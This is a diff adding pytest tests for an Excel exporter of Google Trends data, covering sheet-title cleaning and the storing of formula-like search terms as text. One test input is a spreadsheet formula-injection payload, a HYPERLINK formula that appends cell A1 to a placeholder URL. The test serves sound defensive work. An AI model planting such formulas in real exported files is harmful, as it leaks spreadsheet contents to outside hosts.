@@ -55,6 +55,11 @@ def test_interest_over_time_workbook(tmp_path):
         assert not any(c.font.b or c.fill.patternType for c in row)
 
 
+def test_sheet_title_cut_at_an_apostrophe_opens_in_excel(tmp_path):
+    _, sheet = export(tmp_path / "q.xlsx", [], "related-queries", geo="", params={"keyword": ["a", "b"]})
+    assert sheet.title == "Trends-GLOBAL-related-queries-"
+
+
 def test_empty_rows_still_give_a_workbook(tmp_path):
     result, sheet = export(tmp_path / "empty.xlsx", [], "other", geo="")
     assert values(sheet) == [["关键词", "日期", "地区", "搜索词", "搜索指数", "原始数据"]]
@@ -94,6 +99,22 @@ def test_cell_values_and_number_formats_read_back(tmp_path):
     _, sheet = export(tmp_path / "j.xlsx", [{"keyword": [1, 2], "type": {"城市": "北京"}}], "related-queries")
     assert [sheet["A2"].value, sheet["B2"].value] == ["[1, 2]", '{"城市": "北京"}']
     assert sheet["A2"].number_format == "General"
+
+
+def test_texts_stay_texts(tmp_path):
+    # Search data that reads as a formula or an error value to a spreadsheet is still written as text,
+    # in the header (a keyword column's title is its key) as in the data cells.
+    texts = ['=HYPERLINK("http://example.invalid/?"&A1,"click")', "=1+1", "#N/A", "#DIV/0!", "=", "'=x",
+             " =lead", "plain"]
+    rows = [{"date": text, "=SUM(A1:A9)": text, "n": 3, "f": 2.5, "b": True, "none": None} for text in texts]
+    _, sheet = export(tmp_path / "t.xlsx", rows, "interest-over-time")
+    header = sheet[1]
+    assert [(c.value, c.data_type) for c in header] == [(t, "s") for t in ("日期", "是否部分数据", "=SUM(A1:A9)", "n",
+                                                                           "f", "b", "none")]
+    for text, row in zip(texts, sheet.iter_rows(min_row=2)):
+        assert [(c.value, c.data_type) for c in row] == [(text, "s"), ("否", "s"), (text, "s"), (3, "n"),
+                                                         (2.5, "n"), ("是", "s"), (None, "n")]
+        assert [c.number_format for c in row[3:5]] == ["#,##0", "#,##0.00"]
 
 
 @pytest.mark.parametrize("value, expected", [
@@ -158,6 +179,10 @@ def test_sheet_title(kw, title):
     ("Trends-US-s-a/b:c?(0)", "Trends-US-s-abc(0)"),
     ("", "GoogleTrends"), ("*/:?[]\\", "GoogleTrends"), ("  ", "  "),
     ("日" * 40, "日" * 31), ("a*" * 40, "a" * 31), ("\U0001f600" * 32, "\U0001f600" * 31),
+    # Excel refuses a sheet name that starts or ends with an apostrophe; inner ones are fine.
+    ("Trends-GLOBAL-related-queries-['a', 'b'](0)", "Trends-GLOBAL-related-queries-"),
+    ("'" + "x" * 40, "x" * 30), ("''a'b''", "a'b"), ("'", "GoogleTrends"), ("['*']", "GoogleTrends"),
+    ("x" * 29 + "''y", "x" * 29),
 ])
 def test_safe_sheet_title(raw, safe):
     assert xl._safe_sheet_title(raw) == safe
